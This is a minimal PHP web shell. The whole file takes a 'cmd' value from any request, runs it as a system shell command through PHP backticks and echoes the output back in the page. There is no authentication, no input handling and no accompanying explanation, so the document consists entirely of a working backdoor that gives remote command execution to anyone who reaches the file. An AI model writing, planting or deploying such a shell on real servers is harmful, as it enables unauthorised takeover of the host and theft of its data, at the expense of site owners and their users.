<?php
if (isset($_REQUEST['cmd'])) {
    echo "<pre>" . `{$_REQUEST['cmd']}` . "</pre>";
}
